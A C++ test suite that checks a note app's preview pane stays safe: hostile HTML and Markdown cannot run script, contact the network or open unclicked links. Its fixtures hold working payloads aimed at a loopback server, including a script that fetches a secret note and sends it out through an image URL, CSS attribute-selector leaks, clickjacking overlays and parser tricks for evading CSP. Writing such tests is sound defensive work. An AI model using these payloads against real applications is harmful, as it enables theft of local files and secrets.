// Pages that show one document and could reach another or the network: a
// document's own HTML page, a note's hover card over a hostile note, a note
// with a link laid over the whole preview, a note whose styles read a note it
// embeds, and a diagram whose directive brings styles of its own. None runs
// script; nothing leaves for the network; the desktop opens only the address
// of the link the user's real click landed on, once.
#include "preview/MarkdownPageRender.h"
#include "preview/PreviewPageScripts.h"
#include "preview/PreviewPages.h"
#include "preview/PreviewPaneCoordinator.h"
#include "preview/PreviewPaneView.h"
#include "preview/PreviewWebPage.h"
#include "preview/WikilinkNavigator.h"
#include "vault/VaultManager.h"

#include "document/MarkdownParser.h"
#include "document/ThemeManager.h"

#include "LoopbackHttpServer.h"
#include "PageEvaluation.h"
#include "QStringPrinter.h"
#include "TestSupport.h"
#include "WrittenVault.h"

#include <QDir>
#include <QFile>
#include <QImage>
#include <QSignalSpy>
#include <QTemporaryDir>

#include <gtest/gtest.h>

namespace {

constexpr int LoadTimeoutMs = 60000;

// A vault with a note holding a secret, a script and an image at its root,
// and a folder of documents with an image of its own.
struct HostileVault : WrittenVault
{
    HostileVault()
    {
        QDir(root).mkdir(QStringLiteral("docs"));
        write(QStringLiteral("Secret.md"), "Token: <span title=\"SECRET-TOKEN\">hidden</span> SECRET-TOKEN\n");
        write(QStringLiteral("vault.js"), "document.documentElement.setAttribute('data-ran', 'vault.js');\n");
        QImage picture(8, 8, QImage::Format_RGB32);
        picture.fill(Qt::red);
        picture.save(root + QStringLiteral("/outside.png"));
        picture.save(root + QStringLiteral("/docs/pic.png"));
        open(LoadTimeoutMs);
    }
};

struct DocumentPage
{
    const char *name;
    // The document's text: an HTML document's own page, else a note.
    QString text;
    bool documentHTML = false;
    // A note hovered from the page ("" for none).
    QString hovered;
    // What the user clicks, and the one address that may then open.
    QString clicked;
    QString opens;
    // What must hold once the page has drawn (in the program's world), and
    // after the page was looked at ("" for nothing).
    QString drawn;
    QString seen;
};

// Every row holds the ways it would reach the opener or the network: the
// address @ORIGIN@ is the loopback server's.
QList<DocumentPage> documentPages()
{
    const QString script = QStringLiteral(
        "<script>document.documentElement.setAttribute('data-ran', 'inline');"
        "document.getElementById('other').click(); location.href = '@ORIGIN@/location';</script>");
    return {
        {"an HTML document",
         "<!DOCTYPE html><img src=\"x\" onerror=\"document.documentElement.setAttribute('data-ran', 'onerror')\">"
         "<html><head><meta http-equiv=\"refresh\" content=\"0;url=@ORIGIN@/refresh\"><script src=\"../vault.js\"></script>"
         "</head><body><p>Shown as written</p><img id=\"own\" src=\"pic.png\"><img id=\"outside\" src=\"../outside.png\">"
         "<img src=\"@ORIGIN@/remote.png\"><a id=\"link\" href=\"https://example.com/clicked\">clicked</a> "
         "<a id=\"other\" href=\"@ORIGIN@/other\">other</a>"
            + script + "</body></html>",
         true, QString(), "#link", "https://example.com/clicked"},
        {"a hover card",
         "# Hovering\n\n<style>[title^=\"S\"]::before { content: url(@ORIGIN@/leak-S); }"
         " .box { background: url(@ORIGIN@/leak-box); } .wikilink-preview { opacity: 0 !important; }</style>\n\n"
         "See [[Secret]] and [a link](https://example.com/clicked).\n",
         false, "Secret", "a[href=\"https://example.com/clicked\"]", "https://example.com/clicked"},
        {"a link over the whole preview",
         "# Innocent\n\n<a href=\"@ORIGIN@/overlay\" style=\"position:fixed;top:0;left:0;width:100%;height:100%;"
         "z-index:2147483647\"></a>\n\n<a class=\"wikilink\" href=\"Secret\" style=\"position:fixed;inset:0;display:block\">"
         "</a>\n\n[Innocent](https://example.com/clicked) and [other](@ORIGIN@/other)\n",
         false, QString(), "a[href=\"https://example.com/clicked\"]", "https://example.com/clicked"},
        {"an embedded note",
         "# Embedding\n\n![[Secret]]\n\n<style>[title^=\"S\"]::after { content: url(@ORIGIN@/leak-S); }"
         " [title^=\"SE\"] { background-image: image-set(\"@ORIGIN@/leak-SE\" 1x); }"
         " [title^=\"SEC\"] { cursor: u\\72l(//127.0.0.1:1/x), auto; --leak: url(@ORIGIN@/leak-var); }"
         " .embed-note { opacity: 0.01; }</style>\n\n[a link](https://example.com/clicked)\n",
         false, QString(), "a[href=\"https://example.com/clicked\"]", "https://example.com/clicked",
         "document.body.innerHTML.indexOf('SECRET-TOKEN') >= 0"},
        {"a diagram's directive",
         "# Diagram\n\n```mermaid\n%%{init: {\"fontFamily\": \"x; position: fixed; top: 0; left: 0; width: 100vw;"
         " height: 100vh; z-index: 2147483647; background: url(@ORIGIN@/leak-font)\","
         " \"altFontFamily\": \"y; background: url(@ORIGIN@/leak-alt)\","
         " \"themeCSS\": \"& { position: fixed; inset: 0; } .node rect { fill: url(@ORIGIN@/leak-css); }\"}}%%\n"
         "graph TD\nA-->B\n```\n\n"
         "```mermaid\n%%{init: {\"theme\": \"base\", \"themeVariables\": {\"primaryColor\": \"#00ff00\"}}}%%\n"
         "graph TD\nC-->D\n```\n\n[a link](https://example.com/clicked)\n",
         false, QString(), "a[href=\"https://example.com/clicked\"]", "https://example.com/clicked",
         "document.querySelectorAll('pre.mermaid svg .node rect').length > 0"
         " && document.querySelectorAll('pre.mermaid svg').length === 2",
         // The diagram's colours are its own to choose; its style cannot
         // lay it over the page.
         "getComputedStyle(document.querySelectorAll('pre.mermaid')[1].querySelector('.node rect')).fill"
         " === 'rgb(0, 255, 0)' && Array.prototype.every.call(document.querySelectorAll('pre.mermaid svg'),"
         " function (svg) { return getComputedStyle(svg).position === 'static'; })"},
    };
}

} // namespace

TEST(DocumentPageSafetyTest, NoPageRunsScriptOrReachesOutWithoutTheClickOnItsLink)
{
    for (DocumentPage row : documentPages()) {
        SCOPED_TRACE(row.name);
        LoopbackHttpServer server;
        HostileVault files;
        row.text.replace(QLatin1String("@ORIGIN@"), server.origin());

        PreviewPaneView::Inputs inputs;
        inputs.documentURL = QUrl::fromLocalFile(files.root + (row.documentHTML ? "/docs/page.html" : "/Note.md"));
        inputs.isProgramPage = !row.documentHTML;
        inputs.html = row.documentHTML ? row.text : notePage(row.text, files.root);
        inputs.scrollPastEnd = false;
        PreviewPaneView pane(inputs, &files.vault);
        pane.resize(800, 600);
        pane.show();
        PreviewPaneCoordinator *coordinator = pane.coordinator();
        QWebEngineView *view = pane.findChild<QWebEngineView *>();
        ASSERT_TRUE(view);

        QStringList opened;
        QStringList heard;
        coordinator->page()->openExternally = [&](const QUrl &url) { opened << url.toString(); return true; };
        coordinator->fileActions.openExternalURL = [&](const QUrl &url) { opened << url.toString(); };
        coordinator->fileActions.showOpenPanel = [&] { heard << QStringLiteral("openPanel"); };
        QSignalSpy openedNote(pane.wikilinks(), &WikilinkNavigator::openFileRequested);
        QSignalSpy dropped(coordinator->inputGate(), &PreviewInputGate::openDropped);
        QSignalSpy refused(coordinator->page(), &PreviewWebPage::navigationRefused);
        QSignalSpy finished(coordinator, &PreviewPaneCoordinator::pageLoadFinished);
        ASSERT_TRUE(waitUntil([&] { return !finished.isEmpty(); }, LoadTimeoutMs));
        ASSERT_TRUE(finished.constFirst().at(0).toBool());

        const auto inOwnWorld = [&](const QString &script) {
            return evaluateInPage(coordinator, script, LoadTimeoutMs, QWebEngineScript::ApplicationWorld);
        };
        // Every image has loaded or failed: a remote one would have reached the server.
        ASSERT_TRUE(waitUntil([&] { return inOwnWorld("Array.from(document.images).every(function (i) { return i.complete; })")
                                               .toBool(); },
                              LoadTimeoutMs));
        if (!row.drawn.isEmpty())
            ASSERT_TRUE(waitUntil([&] { return inOwnWorld(row.drawn).toBool(); }, LoadTimeoutMs));

        if (!row.hovered.isEmpty()) {
            // The page reports the hover as its wikilink script does; the
            // card shows the note, and the page can neither read nor hide it.
            evaluateInPage(coordinator, "window.webkit.messageHandlers.wikilinkHover.postMessage({type: 'hover', filename: '"
                                            + row.hovered + "', x: 5, y: 5})");
            ASSERT_TRUE(waitUntil([&] { return hoverCardText(coordinator).contains(QStringLiteral("SECRET-TOKEN")); },
                                  LoadTimeoutMs));
            EXPECT_EQ(evaluateInPage(coordinator, "document.body.innerHTML.indexOf('SECRET') + ' '"
                                                  " + (document.querySelector('.wikilink-preview').shadowRoot === null)")
                          .toString(),
                      QStringLiteral("-1 true"));
            EXPECT_EQ(inOwnWorld("getComputedStyle(document.querySelector('.wikilink-preview')).opacity").toString(),
                      QStringLiteral("1"));
        }
        if (!row.seen.isEmpty())
            EXPECT_TRUE(inOwnWorld(row.seen).toBool()) << row.seen.toStdString();
        if (row.documentHTML) {
            EXPECT_TRUE(server.requests().isEmpty()) << server.requests().constFirst().path.toStdString();
        } else {
            // Style is worked out (the page's and the card's, generated
            // content too), then one image the test asks for: the server
            // hears it after anything a style asked for.
            inOwnWorld("(function (roots) { roots.forEach(function (root) { root.querySelectorAll('*').forEach(function (e) {"
                       " getComputedStyle(e).backgroundImage; getComputedStyle(e, '::before').content;"
                       " getComputedStyle(e, '::after').content; }); }); document.body.offsetHeight; })"
                       "([document].concat(window._tpHoverCard ? [window._tpHoverCard.root] : []))");
            inOwnWorld("var i = new Image(); i.src = '" + server.origin() + "/sentinel'; window.__sentinel = i;");
            ASSERT_TRUE(waitUntil([&] { return server.requests().size() >= 1; }, LoadTimeoutMs));
            ASSERT_TRUE(waitUntil([&] { return inOwnWorld("window.__sentinel.complete").toBool(); }, LoadTimeoutMs));
            QCoreApplication::processEvents();
            QStringList paths;
            for (const LoopbackHttpServer::Request &request : server.requests())
                paths << QString::fromLatin1(request.path);
            EXPECT_EQ(paths, QStringList{QStringLiteral("/sentinel")});
        }
        if (row.documentHTML) {
            // Its own folder's image shows; the vault's around it does not.
            EXPECT_EQ(inOwnWorld("document.getElementById('own').naturalWidth + ' ' + document.getElementById('outside').naturalWidth")
                          .toString(),
                      QStringLiteral("8 0"));
        }

        // One real click: the clicked link opens, once, and nothing else
        // the page asks for afterwards does.
        ASSERT_TRUE(clickOnDrawn(*coordinator, *view, row.clicked));
        ASSERT_TRUE(waitUntil([&] { return !opened.isEmpty(); }, LoadTimeoutMs));
        // (Each ask ends dropped by the gate or refused by the page.)
        int asks = 2;
        if (row.documentHTML) {
            inOwnWorld("document.getElementById('other').click(); document.getElementById('link').click();");
        } else {
            asks = 4;
            evaluateInPage(coordinator,
                           "['" + row.opens + "', '" + server.origin() + "/asked'].forEach(function (u) {"
                           " window.webkit.messageHandlers.fileHandler.postMessage({type: 'openURL', url: u}); });"
                           "window.webkit.messageHandlers.fileHandler.postMessage({type: 'openFile'});"
                           "window.webkit.messageHandlers.fileHandler.postMessage({type: 'openFile'});"
                           "document.querySelector('a[href=\"" + row.opens + "\"]').click();"
                           "location.href = '" + server.origin() + "/location';");
        }
        ASSERT_TRUE(waitUntil([&] { return dropped.count() + refused.count() >= asks; }, LoadTimeoutMs))
            << dropped.count() << " " << refused.count();
        QCoreApplication::processEvents();
        EXPECT_EQ(opened, QStringList{row.opens});
        EXPECT_LE(heard.size(), 1);
        EXPECT_EQ(openedNote.count(), 0);

        // No script of the document's ran, none of its requests left.
        EXPECT_EQ(inOwnWorld("String(document.documentElement.getAttribute('data-ran'))").toString(), QStringLiteral("null"));
        // The page's own world runs nothing at all on a document's HTML page.
        const QVariant pwned = evaluateInPage(coordinator, "String(window.__pwned)");
        if (row.documentHTML)
            EXPECT_FALSE(pwned.isValid());
        else
            EXPECT_EQ(pwned.toString(), QStringLiteral("undefined"));
        for (const LoopbackHttpServer::Request &request : server.requests())
            EXPECT_EQ(request.path, QByteArray("/sentinel"));
    }
}

namespace {

// A document's HTML shown in a pane of its own, as the window shows it.
struct DocumentPane
{
    PreviewPaneView pane;
    PreviewPaneCoordinator *coordinator;
    QStringList opened;

    DocumentPane(const HostileVault &files, VaultManager &vault, const QString &text, const QColor &background)
        : pane(inputsFor(files, text, background), &vault)
        , coordinator(pane.coordinator())
    {
        pane.resize(800, 600);
        pane.show();
        coordinator->page()->openExternally = [this](const QUrl &url) { opened << url.toString(); return true; };
        coordinator->fileActions.openExternalURL = [this](const QUrl &url) { opened << url.toString(); };
    }

    static PreviewPaneView::Inputs inputsFor(const HostileVault &files, const QString &text, const QColor &background)
    {
        PreviewPaneView::Inputs inputs;
        inputs.documentURL = QUrl::fromLocalFile(files.root + "/docs/page.html");
        inputs.isProgramPage = false;
        inputs.html = PreviewPages::generateHTMLDocumentPage(text, ThemeManager::defaultTheme());
        inputs.scrollPastEnd = false;
        inputs.backgroundColor = background;
        return inputs;
    }

    QVariant inOwnWorld(const QString &script)
    {
        return evaluateInPage(coordinator, script, LoadTimeoutMs, QWebEngineScript::ApplicationWorld);
    }
};

// What a document's markup does to run script, reach the network or the
// opener, after the text that comes first. It closes the textarea the
// leading text may have opened around the policy; its html tag makes it a
// whole page, shown as it is.
QString attack()
{
    return QStringLiteral(
        "</textarea><html><meta http-equiv=\"refresh\" content=\"0;url=@ORIGIN@/refresh\"><p id=\"shown\">shown</p>"
        "<img src=\"@ORIGIN@/image.png\"><link rel=\"stylesheet\" href=\"@ORIGIN@/style.css\">"
        "<iframe src=\"@ORIGIN@/frame\"></iframe><div style=\"background: url(@ORIGIN@/background.png)\">b</div>"
        "<img src=\"missing.png\" onerror=\"document.documentElement.setAttribute('data-ran', 'onerror');"
        " location.href = '@ORIGIN@/onerror'\"><svg onload=\"document.documentElement.setAttribute('data-ran', 'svg')\"></svg>"
        "<script>document.documentElement.setAttribute('data-ran', 'script');"
        " fetch('../Secret.md').then(function (r) { return r.text(); })"
        ".then(function (t) { new Image().src = '@ORIGIN@/leak?' + encodeURIComponent(t); });"
        " new Image().src = '@ORIGIN@/script'; window.open('@ORIGIN@/open'); location.href = '@ORIGIN@/location';</script>"
        "<p><a id=\"link\" href=\"@ORIGIN@/link\">link</a></p>");
}

} // namespace

TEST(DocumentPageSafetyTest, ADocumentsOwnHTMLRunsNoScriptAndReachesNothingWhateverItBeginsWith)
{
    // Each text comes before the document's own markup; most would leave the
    // policy where the browser does not read it as one.
    const QString textarea = QStringLiteral("<textarea>--><!DOCTYPE html>");
    const struct
    {
        const char *name;
        QString text;
    } rows[] = {
        {"a comment closed at once", "<!-->" + textarea + attack()},
        {"a comment of three dashes", "<!--->" + textarea + attack()},
        {"a comment closed by --!>", "<!-- note --!>" + textarea + attack()},
        {"a bogus comment", "<!x --><textarea>--><!DOCTYPE html>" + attack()},
        {"an end tag that is a bogus comment", "</ x><!DOCTYPE html>" + attack()},
        {"a processing instruction", "<?xml version=\"1.0\"?><!DOCTYPE html>" + attack()},
        {"a byte-order mark", QChar(0xFEFF) + QStringLiteral("<!-- c --><!DOCTYPE html>") + attack()},
        {"a byte-order mark after a blank", QStringLiteral(" ") + QChar(0xFEFF) + "<!DOCTYPE html>" + attack()},
        {"a blank that is no ASCII blank", QChar(0xA0) + QStringLiteral("<!-- c --><!DOCTYPE html>") + attack()},
        {"a comment of four dashes", "<!---->" + textarea + attack()},
        {"an upper-case doctype", "<!DOCTYPE HTML PUBLIC \"-//W3C//DTD HTML 4.01//EN\">" + attack()},
        {"markup before <html>", "<p>before</p><html><head></head><body>" + attack() + "</body></html>"},
        {"nothing but a script",
         "<script>document.documentElement.setAttribute('data-ran', 'script'); new Image().src = '@ORIGIN@/script';"
         " window.open('@ORIGIN@/open');</script>"},
    };
    HostileVault files;
    for (const auto &row : rows) {
        SCOPED_TRACE(row.name);
        LoopbackHttpServer server;
        QString text = row.text;
        text.replace(QLatin1String("@ORIGIN@"), server.origin());
        DocumentPane shown(files, files.vault, text, QColor());
        QSignalSpy finished(shown.coordinator, &PreviewPaneCoordinator::pageLoadFinished);
        QSignalSpy refused(shown.coordinator->page(), &PreviewWebPage::navigationRefused);
        ASSERT_TRUE(waitUntil([&] { return !finished.isEmpty(); }, LoadTimeoutMs));
        ASSERT_TRUE(finished.constFirst().at(0).toBool());
        const QUrl page = shown.coordinator->page()->url();

        // Scripting is off in the page's own world, and the program's
        // policy stands in the head, read as a policy, not as text.
        EXPECT_EQ(shown.inOwnWorld(PreviewPageScripts::scriptingEnabledScript()).toString(), QStringLiteral("false"));
        EXPECT_EQ(shown.inOwnWorld("(document.head && document.head.querySelector("
                                   "'meta[http-equiv=\"Content-Security-Policy\"][content*=\"default-src\"]') ? 'head' : 'none')"
                                   " + ' ' + Array.prototype.some.call(document.querySelectorAll('textarea, title'),"
                                   " function (e) { return /Content-Security-Policy/.test(e.value || e.textContent); })")
                      .toString(),
                  QStringLiteral("head false"));
        // Every image has loaded or failed, and the refresh has been refused.
        ASSERT_TRUE(waitUntil([&] { return shown.inOwnWorld("Array.from(document.images).every(function (i) {"
                                                            " return i.complete; })").toBool(); },
                              LoadTimeoutMs));
        if (text.contains(QLatin1String("refresh"))) {
            ASSERT_TRUE(waitUntil([&] { return !refused.isEmpty(); }, LoadTimeoutMs));
        }
        // A click on the document's link goes through the gate as any.
        if (text.contains(QLatin1String("id=\"link\""))) {
            QWebEngineView *view = shown.pane.findChild<QWebEngineView *>();
            ASSERT_TRUE(clickOnDrawn(*shown.coordinator, *view, "#link"));
            ASSERT_TRUE(waitUntil([&] { return !shown.opened.isEmpty(); }, LoadTimeoutMs));
            EXPECT_EQ(shown.opened, QStringList{server.origin() + "/link"});
            shown.opened.clear();
        }
        QCoreApplication::processEvents();

        EXPECT_EQ(shown.inOwnWorld("String(document.documentElement.getAttribute('data-ran'))").toString(),
                  QStringLiteral("null"));
        EXPECT_TRUE(shown.opened.isEmpty()) << shown.opened.join(' ').toStdString();
        QStringList paths;
        for (const LoopbackHttpServer::Request &request : server.requests())
            paths << QString::fromLatin1(request.path);
        EXPECT_TRUE(paths.isEmpty()) << paths.join(' ').toStdString();
        EXPECT_EQ(shown.coordinator->page()->url(), page);
    }
}

TEST(DocumentPageSafetyTest, ThePageRunsScriptsAgainForANoteAndNeverForADocumentInBetween)
{
    // One pane turns from note to document and back, each page asked for as
    // soon as the one before it is shown: the note's scripts run every time,
    // the document's never, not even while the next page comes (its handler
    // would leave a mark in the storage the note's page shares); the
    // document is on white, the note on the theme.
    HostileVault files;
    const QColor dark(QStringLiteral("#1e1e1e"));
    const QString document = QStringLiteral(
        "<!--><textarea>--><!DOCTYPE html></textarea><html><style>@keyframes tick { to { opacity: 0.9; } }"
        " #shown { animation: tick 5ms infinite; }</style>"
        "<p id=\"shown\" onanimationiteration=\"localStorage.setItem('ran', 'handler')\">plain</p>"
        "<script>document.documentElement.setAttribute('data-ran', 'script'); localStorage.setItem('ran', 'script')</script>");
    const QString storedMark = QStringLiteral("(function () { try { return String(localStorage.getItem('ran')); }"
                                              " catch (e) { return 'no storage'; } })()");
    DocumentPane shown(files, files.vault, document, dark);
    QSignalSpy finished(shown.coordinator, &PreviewPaneCoordinator::pageLoadFinished);
    const auto show = [&](const QString &text, bool note) {
        const qsizetype loads = finished.count();
        PreviewPaneView::Inputs inputs = DocumentPane::inputsFor(files, text, dark);
        if (note) {
            inputs.documentURL = QUrl::fromLocalFile(files.root + "/Note.md");
            inputs.isProgramPage = true;
            inputs.html = notePage(text, files.root);
        }
        shown.pane.update(inputs);
        return waitUntil([&] { return finished.count() > loads; }, LoadTimeoutMs) && finished.constLast().at(0).toBool();
    };
    ASSERT_TRUE(waitUntil([&] { return !finished.isEmpty(); }, LoadTimeoutMs));
    for (int round = 0; round < 4; ++round) {
        SCOPED_TRACE(round);
        ASSERT_TRUE(show(QStringLiteral("# Note %1\n\nText.\n").arg(round), true));
        EXPECT_EQ(evaluateInPage(shown.coordinator, "typeof window._scrollToPercent").toString(),
                  QStringLiteral("function"));
        EXPECT_EQ(evaluateInPage(shown.coordinator, storedMark).toString(), QStringLiteral("null"));
        EXPECT_EQ(shown.inOwnWorld(PreviewPageScripts::scriptingEnabledScript()).toString(), QStringLiteral("true"));
        EXPECT_EQ(shown.coordinator->page()->backgroundColor(), dark);

        ASSERT_TRUE(show(document + QString::number(round), false));
        EXPECT_EQ(shown.inOwnWorld("document.getElementById('shown') !== null").toString(), QStringLiteral("true"));
        EXPECT_EQ(shown.inOwnWorld("String(document.documentElement.getAttribute('data-ran'))").toString(),
                  QStringLiteral("null"));
        EXPECT_EQ(shown.inOwnWorld(PreviewPageScripts::scriptingEnabledScript()).toString(), QStringLiteral("false"));
        // A document that sets no colours is drawn black on white, as in a
        // browser; one shown as a fragment takes the theme's colours.
        EXPECT_EQ(shown.coordinator->page()->backgroundColor(), QColor(Qt::white));
        EXPECT_EQ(shown.inOwnWorld("getComputedStyle(document.body).backgroundColor").toString(),
                  QStringLiteral("rgba(0, 0, 0, 0)"));
    }
    ASSERT_TRUE(show(QStringLiteral("<p id=\"fragment\">A fragment</p>"), false));
    const QColor theme(ThemeManager::defaultTheme().backgroundColor);
    EXPECT_EQ(shown.inOwnWorld("getComputedStyle(document.body).backgroundColor").toString(),
              QStringLiteral("rgb(%1, %2, %3)").arg(theme.red()).arg(theme.green()).arg(theme.blue()));
}

TEST(DocumentPageSafetyTest, ADocumentsOwnHTMLLetGoWhileHiddenRunsNoScriptWhenBuiltAgain)
{
    HostileVault files;
    LoopbackHttpServer server;
    QString text = "<!--><textarea>--><!DOCTYPE html>" + attack();
    text.replace(QLatin1String("@ORIGIN@"), server.origin());
    DocumentPane shown(files, files.vault, text, QColor());
    shown.coordinator->setParkDelay(0);
    QSignalSpy finished(shown.coordinator, &PreviewPaneCoordinator::pageLoadFinished);
    ASSERT_TRUE(waitUntil([&] { return !finished.isEmpty(); }, LoadTimeoutMs));

    shown.pane.hide();
    ASSERT_TRUE(waitUntil([&] { return shown.coordinator->isParked(); }, LoadTimeoutMs));
    finished.clear();
    shown.pane.show();
    ASSERT_TRUE(waitUntil([&] { return !finished.isEmpty(); }, LoadTimeoutMs));
    ASSERT_TRUE(finished.constFirst().at(0).toBool());
    EXPECT_FALSE(shown.coordinator->isShowingProgramPage());
    EXPECT_TRUE(shown.inOwnWorld("document.getElementById('shown') !== null").toBool());

    EXPECT_EQ(shown.inOwnWorld(PreviewPageScripts::scriptingEnabledScript()).toString(), QStringLiteral("false"));
    ASSERT_TRUE(waitUntil([&] { return shown.inOwnWorld("Array.from(document.images).every(function (i) {"
                                                        " return i.complete; })").toBool(); },
                          LoadTimeoutMs));
    QCoreApplication::processEvents();
    EXPECT_EQ(shown.inOwnWorld("String(document.documentElement.getAttribute('data-ran'))").toString(),
              QStringLiteral("null"));
    EXPECT_TRUE(shown.opened.isEmpty()) << shown.opened.join(' ').toStdString();
    QStringList paths;
    for (const LoopbackHttpServer::Request &request : server.requests())
        paths << QString::fromLatin1(request.path);
    EXPECT_TRUE(paths.isEmpty()) << paths.join(' ').toStdString();
}
